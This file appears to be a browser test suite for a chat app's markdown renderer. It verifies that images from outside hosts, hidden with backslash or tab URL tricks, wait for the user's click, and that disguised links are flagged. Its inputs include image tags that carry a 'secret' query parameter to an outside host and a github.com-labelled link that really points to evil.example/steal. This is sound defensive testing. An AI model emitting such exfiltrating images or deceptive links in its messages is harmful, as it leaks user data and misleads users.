// @vitest-environment node
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import { fileURLToPath } from "node:url";
import type { Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { useComponentSuite } from "../../test-support/browser/index.js";
import { answer, FakeUiMainServer } from "../../test-support/fake-ui-main-server.js";

const PAGE = fileURLToPath(new URL("./test-pages/chat-walls.page.tsx", import.meta.url));
// A ceiling for a loaded machine, not a measure: each step waits on a real browser.
const BROWSER_TEST_TIMEOUT_MS = 40_000;
const PNG = new Uint8Array([137, 80, 78, 71, 13, 10, 26, 10]);

describe("what a model writes in a message, in Chromium", { timeout: BROWSER_TEST_TIMEOUT_MS }, () => {
  const suite = useComponentSuite();
  let outside: { host: string; received: string[]; close(): Promise<void> };

  beforeAll(async () => {
    const received: string[] = [];
    const server = createServer((request, response) => {
      received.push(request.url ?? "");
      response.writeHead(200, { "content-type": "image/png" }).end(Buffer.from(PNG));
    });
    await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
    outside = {
      host: `127.0.0.1:${(server.address() as AddressInfo).port}`,
      received,
      close: () => new Promise((resolve) => server.close(() => resolve())),
    };
  });
  afterAll(() => outside.close());

  async function show(text: string, server = new FakeUiMainServer()): Promise<Page> {
    const { page } = await suite.open(PAGE, { server, appStyles: true });
    await page.waitForFunction(() => "showMarkdown" in window);
    await page.evaluate(
      (markdown) => (window as unknown as { showMarkdown(t: string): void }).showMarkdown(markdown),
      text,
    );
    return page;
  }

  it.each([
    ["a backslash for a slash", (host: string) => `<img src="/\\${host}/x.png?secret=s3cr3t">`],
    ["a tab inside the slashes", (host: string) => `<img src="/\t/${host}/x.png?secret=s3cr3t">`],
  ])("holds back a picture of another host spelled with %s until the user's click", async (_name, spell) => {
    const server = new FakeUiMainServer({
      answers: { "outsideImage.fetch": answer.value({ contentType: "image/png", bytes: PNG }) },
    });
    const page = await show(spell(outside.host), server);
    const held = page.locator("[data-case=message] [data-remote-image] button[title='Load image']");
    await held.waitFor();
    expect(await page.locator("[data-case=message] img").count()).toBe(0);

    await held.click();
    const image = page.locator("[data-case=message] img[data-md-role=image]");
    await expect.poll(() => image.getAttribute("src")).toMatch(/^blob:/);
    // Loaded through the main process on the click, never by the page itself.
    expect(server.callsOf("outsideImage.fetch")).toEqual([[`http://${outside.host}/x.png?secret=s3cr3t`]]);
    expect(outside.received).toEqual([]);
  });

  it("names a link's real target on hover, and marks a text that reads as another address", async () => {
    const page = await show("[https://github.com/quillmoor/app](https://evil.example/steal?d=1)");
    const link = page.locator("[data-case=message] a[data-chat-link]");
    expect(await link.getAttribute("data-link-mismatch")).toBe("");
    expect(await link.locator("[data-link-real-host]").textContent()).toBe("evil.example");
    await link.hover();
    await expect
      .poll(() => page.locator("[data-link-target]").textContent())
      .toBe("https://evil.example/steal?d=1");
  });
});
